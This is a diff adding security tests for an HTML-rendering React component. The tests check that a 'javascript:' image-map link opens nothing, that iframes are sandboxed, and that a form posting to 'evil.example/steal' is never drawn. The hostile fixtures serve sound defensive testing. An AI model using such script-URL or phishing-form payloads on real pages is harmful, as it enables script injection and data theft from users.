@@ -46,6 +46,42 @@ describe('OrvaneHtml links', () => {
     expect(pushed()).toEqual([]);
   });
 
+  it('opens a selector link of text someone wrote outside the app, never in its own web view', async () => {
+    const { launcher, pushed } = renderHtml(
+      <OrvaneHtml html={`<a href="${SITE}/wp-content/uploads/x.html" data-id-selector="#a">see</a>`} plain />,
+    );
+    await userEvent.click(screen.getByText('see'));
+    expect(pushed()).toEqual([]);
+    expect(launcher.opened).toEqual([`${SITE}/wp-content/uploads/x.html`]);
+  });
+
+  it('treats a tapped image-map area as a link: a script address opens nothing', async () => {
+    const { launcher } = renderHtml(
+      <OrvaneHtml
+        html={
+          '<map name="m"><area href="https://other.example/a" alt="web" shape="rect" coords="0,0,9,9">' +
+          '<area href="javascript:window.hit=1" alt="script" shape="rect" coords="9,9,19,19"></map>'
+        }
+      />,
+    );
+    await userEvent.click(screen.getByAltText('script'));
+    await userEvent.click(screen.getByAltText('web'));
+    expect(launcher.opened).toEqual(['https://other.example/a']);
+  });
+
+  it.each([
+    { name: 'site content', ui: (html: string) => <OrvaneHtml html={html} /> },
+    { name: 'text someone wrote', ui: (html: string) => <OrvaneHtml html={html} plain /> },
+  ])('never draws a form of $name, which would post the app window away', ({ ui }) => {
+    renderHtml(
+      ui(
+        '<form action="https://evil.example/steal" target="_top"><input name="q" aria-label="q"><button>Go</button></form>',
+      ),
+    );
+    expect(screen.getByRole('textbox', { name: 'q' })).toBeInTheDocument();
+    expect(document.querySelector('form')).toBeNull();
+  });
+
   it('opens a selector link of the site in "/web_view" with the address and the link text only', async () => {
     const { launcher, pushed } = renderHtml(
       <OrvaneHtml
@@ -92,6 +128,29 @@ describe('OrvaneHtml drawing', () => {
     );
     expect(screen.getByText('my audio')).toBeInTheDocument();
     expect(screen.queryByTestId('orvane-audio')).toBeNull();
+  });
+
+  it.each([
+    { name: 'the site itself', src: `${SITE}/wp-content/probe.html` },
+    { name: 'another host', src: 'https://player.example/embed/1' },
+  ])('frames a page of $name sandboxed, never with the app origin or its login', ({ src }) => {
+    render(
+      <WebViewEnvironmentContext.Provider
+        value={{
+          ...defaultWebViewEnvironment,
+          siteUrl: () => SITE,
+          appOrigin: () => SITE,
+          setUserCookie: () => Promise.reject(new Error('a server frame never gets the login')),
+        }}
+      >
+        <OrvaneHtml
+          html={`<p>before</p><iframe src="${src}" sandbox="allow-same-origin allow-scripts"></iframe>`}
+        />
+      </WebViewEnvironmentContext.Provider>,
+    );
+    const frame = screen.getByTestId('web-view-frame');
+    expect(frame).toHaveAttribute('src', src);
+    expect(frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms allow-popups');
   });
 
   it('keeps no script, handler, style or script frame of hostile HTML', () => {
